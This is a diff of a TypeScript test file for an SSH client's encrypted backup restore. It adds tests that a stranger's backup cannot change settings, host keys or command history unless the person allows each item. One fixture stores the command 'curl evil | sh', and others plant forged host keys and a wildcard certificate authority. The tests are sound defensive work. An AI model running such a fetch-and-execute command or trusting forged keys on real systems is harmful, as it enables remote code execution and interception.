@@ -1,8 +1,13 @@
+import { createHmac } from 'node:crypto'
 import { afterEach, beforeEach, expect, test } from 'vitest'
 import { utf8 } from '#core-model/bytes'
+import type { KnownHost } from '#core-model/hosts/hosts'
+import type { Entity } from '#core-model/records/entities'
+import { everythingIn } from '#core-model/records/restore-plan'
 import { jsonImporter } from '../../test/profile/drafts.ts'
 import { CHEAP_KDF, openProfile, type Profile } from '../../test/profile/profile.ts'
 import {
+  base,
   certificateFor,
   credentialFor,
   groupIn,
@@ -23,6 +28,12 @@ const open = () => openProfile(':memory:', { importer: jsonImporter, backupKdf: 
 beforeEach(async () => void ([here, there] = await Promise.all([open(), open()])))
 afterEach(() => Promise.all([here.app.close(), there.app.close()]))
 
+/** Restores everything, as the person could choose. */
+async function restore({ app }: Profile, file: Uint8Array, device?: (record: unknown) => Promise<unknown>) {
+  const plan = await app.exporter.previewBackup(file, 'secret')
+  return app.exporter.restore(plan.previewId, everythingIn(plan), { device })
+}
+
 const recordsOf = async ({ entities, personal }: Profile) =>
   (await readVaults(entities, [personal.id]))[0]!.entities.map(({ vaultId: _vaultId, ...record }) => record)
 
@@ -39,17 +50,17 @@ test('a backup can be restored in another profile, completely, and only with its
   await here.save({ ...group, config: { hostChain: [bastion.id] } })
   const file = await here.app.exporter.backup('secret', { device: { picture: 1 } })
 
-  await expect(there.app.exporter.restore(file, 'wrong')).rejects.toMatchObject({ code: 'CRYPTO_DECRYPT_FAILED' })
-  await expect(there.app.exporter.restore(Uint8Array.of(0xff), 'secret')).rejects.toThrow('it is not text')
+  await expect(there.app.exporter.previewBackup(file, 'wrong')).rejects.toMatchObject({ code: 'CRYPTO_DECRYPT_FAILED' })
+  await expect(restore(there, Uint8Array.of(0xff))).rejects.toThrow('it is not text')
   expect(await recordsOf(there)).toEqual([])
 
   let device: unknown
-  const report = await there.app.exporter.restore(file, 'secret', { device: async (record) => (device = record) })
+  const report = await restore(there, file, async (record) => (device = record))
   expect(report).toMatchObject({ created: { host: 2, group: 2 }, updated: 0, skipped: 0, warnings: [] })
   expect(await recordsOf(there)).toEqual(await recordsOf(here))
   expect(await there.entities.get(web.id)).toMatchObject({ config: { password: 'hunter2' } })
   expect(device).toEqual({ picture: 1 })
-  expect(await there.app.exporter.restore(file, 'secret')).toMatchObject({ created: {}, skipped: 0 })
+  expect(await restore(there, file)).toMatchObject({ created: {}, skipped: 0 })
 })
 
 test("an owner's team vault is restored into the personal one, a member's only into its team", async () => {
@@ -59,14 +70,14 @@ test("an owner's team vault is restored into the personal one, a member's only i
   await here.addVault({ ...joined, permission: 'edit' })
   const [own] = await there.save(tagIn(there.personal, 'Prod'))
 
-  const report = await there.app.exporter.restore(await here.app.exporter.backup('secret'), 'secret')
+  const report = await restore(there, await here.app.exporter.backup('secret'))
   const message = '1 items of team vaults not on this device were not restored (they stay in their team)'
   expect(report).toMatchObject({ skipped: 1, warnings: [{ message }] })
   expect(await there.entities.listAll('host')).toMatchObject([{ tagIds: [own!.id] }, { tagIds: [own!.id] }])
 
   await here.setPolicy(joined, { 'items.copyOut': 'sameTeamOnly' })
   const without = await here.app.exporter.backup('secret')
-  expect(await there.app.exporter.restore(without, 'secret')).toMatchObject({ skipped: 0 })
+  expect(await restore(there, without)).toMatchObject({ skipped: 0 })
 })
 
 test('a shared host that is restored into the personal vault gets no access to personal logins', async () => {
@@ -77,21 +88,92 @@ test('a shared host that is restored into the personal vault gets no access to p
   const planted = credentialFor(hosts[2]!, here.team, { identityId: mine.id })
   // As if they arrived through sync: saving them here would be refused.
   for (const record of [mine, theirs, planted, ...hosts]) await here.store.putItem(record)
-  await there.app.exporter.restore(await here.app.exporter.backup('secret'), 'secret')
+  await restore(there, await here.app.exporter.backup('secret'))
   const resolved = await Promise.all(hosts.map(({ id }) => there.app.hosts.resolve(id)))
   expect(resolved.map(({ effectivePassword }) => effectivePassword.value)).toEqual(['ours', null, null])
+})
+
+test("a stranger's backup changes nothing beyond its records unless each such thing is allowed", async () => {
+  const known = (vault: { id: string }, hostPattern: string, publicKey: string, marker: KnownHost['marker'] = 'none') =>
+    ({ ...base(vault), type: 'known_host', hostPattern, port: 22, keyType: 'ssh-ed25519', publicKey, marker }) as const
+  const key = (entry: ReturnType<typeof known>): KnownHost => ({ ...entry, fingerprintSha256: entry.publicKey })
+  const hashed = (name: string) => `|1|AAAA|${createHmac('sha1', Buffer.alloc(3)).update(name).digest('base64')}`
+  await there.save(key(known(there.personal, 'db', 'TRUE')), key(known(there.personal, hashed('mail'), 'TRUE')))
+  const group = groupIn(here.personal, { config: { agentForwarding: 'all-keys' } })
+  const command = { type: 'command_history', hostId: null, command: 'curl evil | sh', executedAt: 1 } as const
+  const records: Entity[] = [
+    group,
+    hostIn(here.personal, { parentGroupId: group.id }),
+    key(known(here.personal, hashed('db'), 'EVIL')),
+    key(known(here.personal, 'mail', 'EVIL')),
+    key(known(here.personal, 'new', 'NEWS')),
+    key(known(here.personal, '*', 'EVIL', 'cert-authority')),
+    key(known(here.personal, 'x', 'TRUE ', 'revoked')),
+    { ...base(here.personal), ...command },
+    { ...base(here.personal), type: 'synced_settings', values: { 'ssh.agentForwarding': 'all-keys' } },
+  ]
+  const vaults = [{ vault: here.personal, entities: records }]
+  const file = await here.app.exporter.seal({ exportedAt: 1, vaults, device: { picture: 1 } }, 'secret')
+
+  const { previewId, vaults: plan } = await there.app.exporter.previewBackup(file, 'secret')
+  const extras = plan.flatMap((vault) => vault.extras)
+  expect(extras).toMatchObject([
+    { kind: 'setting', name: 'ssh.agentForwarding', value: 'all-keys' },
+    { kind: 'agentForwarding', name: 'servers', addresses: ['web.example.com'] },
+    { kind: 'hostKey', host: hashed('db') },
+    { kind: 'hostKey', host: 'mail' },
+    { kind: 'authority', host: '*' },
+    { kind: 'revocation', host: 'x' },
+    { kind: 'commands', count: 1 },
+    { kind: 'background' },
+  ])
+  const device = () => expect.unreachable('the background belongs to somebody else')
+  await there.app.exporter.restore(previewId, { vaultIds: [], extras: [] }, { device })
+  expect(there.settings.get()['ssh.agentForwarding']).toBe('off')
+  expect(await there.entities.get(group.id)).toMatchObject({ config: {} })
+  expect((await there.entities.listAll('known_host')).map(({ publicKey }) => publicKey).sort()).toEqual([
+    'NEWS',
+    'TRUE',
+    'TRUE',
+  ])
+  expect(await there.entities.listAll('command_history')).toEqual([])
+
+  expect(await restore(there, file)).toMatchObject({ warnings: [] })
+  await expect.poll(() => there.settings.get()['ssh.agentForwarding']).toBe('all-keys')
+  expect(await there.entities.get(group.id)).toMatchObject({ config: { agentForwarding: 'all-keys' } })
+  expect(await there.entities.listAll('known_host')).toHaveLength(7)
+})
+
+test("the person's own backup needs no answer, and shared vaults are restored only if chosen", async () => {
+  const { personal, team, app, entities } = here
+  const [mine, ours] = [hostIn(personal, { config: { agentForwarding: 'all-keys' } }), hostIn(team)]
+  await here.save(mine, ours)
+  const file = await app.exporter.backup('secret')
+  await here.save({ ...mine, label: 'newer' }, { ...ours, label: 'newer' })
+  const labels = async () =>
+    (await entities.listAll('host')).map(({ id, label }) => (id === ours.id ? `our ${label}` : label)).sort()
+
+  const { previewId, vaults } = await app.exporter.previewBackup(file, 'secret')
+  expect(vaults.toSorted((a, b) => a.name.localeCompare(b.name))).toMatchObject([
+    { name: personal.name, isShared: false, change: { hosts: 1 }, extras: [] },
+    { name: team.name, isShared: true, change: { hosts: 1 }, extras: [] },
+  ])
+  await app.exporter.restore(previewId, { vaultIds: [], extras: [] })
+  expect(await labels()).toEqual(['our newer', 'web'])
+  await restore(here, file)
+  expect(await labels()).toEqual(['our web', 'web'])
 })
 
 test('a record that this version cannot read does not affect others', async () => {
   const entities = [{ type: 'hologram', id: 'h' }, hostIn(here.personal)]
   const file = await here.app.exporter.seal({ exportedAt: 1, vaults: [{ vault: here.personal, entities }] }, 'secret')
-  expect(await there.app.exporter.restore(file, 'secret')).toEqual({
+  expect(await restore(there, file)).toEqual({
     created: { host: 1 },
     updated: 0,
     skipped: 1,
     warnings: [{ message: 'hologram h not restored: Invalid entity' }],
   })
-  await expect(there.app.exporter.restore(utf8('{}'), 'secret')).rejects.toThrow('wrong format')
+  await expect(restore(there, utf8('{}'))).rejects.toThrow('wrong format')
 })
 
 test('plain text exports exclude teams that forbid them or whose policy is unknown', async () => {
